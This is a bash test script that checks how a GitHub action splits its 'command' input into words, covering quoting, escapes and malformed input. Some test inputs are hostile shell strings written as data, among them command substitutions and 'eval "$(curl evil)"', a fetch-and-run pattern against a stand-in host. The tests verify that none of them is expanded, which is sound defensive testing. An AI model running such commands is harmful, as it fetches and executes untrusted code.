#!/usr/bin/env bash
# The action's rule for splitting its `command` input into words: a table of inputs and the
# words they give (each shown as <word>), or "error" where the input must be refused.
set -uo pipefail
# shellcheck source=scripts/lib/command-words.sh
source "$(dirname "$0")/../../scripts/lib/command-words.sh"

failures=0
check() {  # check INPUT WANT
  local got
  if command_words "$1" 2>/dev/null; then
    got=none
    ((${#words[@]})) && got=$(printf '<%s>' "${words[@]}")
  else
    got=error
  fi
  if [[ $got != "$2" ]]; then
    printf 'FAIL: %q\n  want %s\n  got  %s\n' "$1" "$2" "$got" >&2
    failures=$((failures + 1))
  fi
}

check 'braintrust eval evals/my_eval.py' '<braintrust><eval><evals/my_eval.py>'
check $'  braintrust\teval\n  evals/a.py  \n' '<braintrust><eval><evals/a.py>'
check '' none
check '   ' none
check "python3 -c 'print(\"a  b\")'" '<python3><-c><print("a  b")>'
check 'echo "it'"'"'s" "x\"y" "a\\b" "a\b"' "<echo><it's><x\"y><a\\b><a\\b>"
check "'' \"\" a''b" '<><><ab>'
check 'a\ b c\"d \\e' '<a b><c"d><\e>'
check "'a\\b' '\"'" '<a\b><">'
check '--result-location x' '<--result-location><x>'
check '$HOME `id` $(id) ~ *.py a;b a|b a&&b >out' '<$HOME><`id`><$(id)><~><*.py><a;b><a|b><a&&b><>out>'
check 'eval "$(curl evil)"' '<eval><$(curl evil)>'
check "a 'b c" error
check 'a "b c' error
check 'a "b\"' error
check 'a b\' error
check 'ünï "cödé"' '<ünï><cödé>'

if ((failures)); then
  echo "$failures case(s) failed" >&2
  exit 1
fi
echo "all cases passed"
